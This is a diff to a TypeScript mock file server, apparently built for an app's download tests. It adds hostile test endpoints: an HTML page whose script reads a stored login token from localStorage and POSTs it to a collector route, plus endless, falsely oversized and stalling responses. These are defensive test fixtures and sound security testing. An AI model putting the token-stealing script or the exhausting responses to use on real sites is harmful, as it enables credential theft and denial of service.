@@ -4,7 +4,14 @@
  * which refuses a request without a valid token. A third path serves the same files to
  * anyone and records the `Authorization` it was sent, so that tests can tell what a host
  * outside the platform received.
+ *
+ * Hostile and broken answers for the download tests, on the same open footing (any name):
+ * `/files/hostile/:name` an HTML page that, run at the app's origin, would send the stored
+ * login to `/files/__stolen`; `/files/endless/:name` a body without length or end;
+ * `/files/oversized/:name` a body that announces a terabyte; `/files/stall/:name` half of a
+ * real file, then nothing, with the connection held open.
  */
+import type { ServerResponse } from 'node:http';
 import { json, type Router, type SimRequest, type SimResponse } from './http';
 import type { SimContext } from './gateway/context';
 import { authenticate } from './gateway/state';
@@ -98,10 +105,33 @@ function plainParts(request: SimRequest): { name: string; typeEnum: string | nul
 export interface FilesService {
   /** The `Authorization` of each request to the open path (null when none). */
   received: Array<{ path: string; authorization: string | null }>;
+  /** What the hostile page sent home: the origin it ran at and the login it read. */
+  stolen: Array<{ origin: string; token: string | null }>;
 }
 
 export function createFilesService(): FilesService {
-  return { received: [] };
+  return { received: [], stolen: [] };
+}
+
+/** The attacker's page: read the login from the storage of wherever it runs, send it home. */
+export function hostilePage(home: string): string {
+  return `<!doctype html><html><head><title>report</title><script>
+var token = null;
+try { token = localStorage.getItem('TOKEN_KEY'); } catch (e) {}
+fetch(${JSON.stringify(home)}, { method: 'POST', mode: 'no-cors',
+  body: JSON.stringify({ origin: location.origin, token: token }) });
+</script></head><body>report</body></html>`;
+}
+
+const PIECE = Buffer.alloc(64 * 1024, 0x30);
+
+/** Writes pieces as fast as the client takes them, for ever. */
+function endless(response: ServerResponse): void {
+  const pump = () => {
+    while (!response.destroyed && response.write(PIECE));
+    if (!response.destroyed) response.once('drain', pump);
+  };
+  pump();
 }
 
 export function mountFiles(router: Router, context: SimContext, files: FilesService): Router {
@@ -125,9 +155,50 @@ export function mountFiles(router: Router, context: SimContext, files: FilesServ
       });
       return served(request.params.name);
     })
+    .get('/files/hostile/:name', (request) => ({
+      status: 200,
+      headers: { 'content-type': 'text/html; charset=utf-8' },
+      body: hostilePage(`${request.url.origin}/files/__stolen`),
+    }))
+    .get('/files/endless/:name', () => ({
+      status: 200,
+      headers: { 'content-type': 'application/octet-stream' },
+      stream: endless,
+    }))
+    .get('/files/oversized/:name', () => ({
+      status: 200,
+      headers: { 'content-type': 'application/octet-stream', 'content-length': String(1024 ** 4) },
+      stream: endless,
+    }))
+    .get('/files/stall/:name', (request) => {
+      const file = fileFor(request.params.name);
+      if (!file) return json({ error: `no such file ${request.params.name}` }, 404);
+      return {
+        status: 200,
+        headers: { 'content-type': file.type, 'content-length': String(file.body.length) },
+        stream: (response) => response.write(file.body.subarray(0, file.body.length >> 1)),
+      };
+    })
+    .post('/files/__stolen', (request) => {
+      try {
+        const sent = JSON.parse(request.body.toString('utf8')) as {
+          origin?: unknown;
+          token?: unknown;
+        };
+        files.stolen.push({
+          origin: String(sent.origin),
+          token: typeof sent.token === 'string' ? sent.token : null,
+        });
+      } catch {
+        files.stolen.push({ origin: 'unreadable', token: null });
+      }
+      return json({ ok: true });
+    })
+    .get('/files/__stolen', () => json({ stolen: files.stolen }))
     .get('/files/__received', () => json({ requests: files.received }))
     .post('/files/__reset', () => {
       files.received.length = 0;
+      files.stolen.length = 0;
       return json({ ok: true });
     });
 }
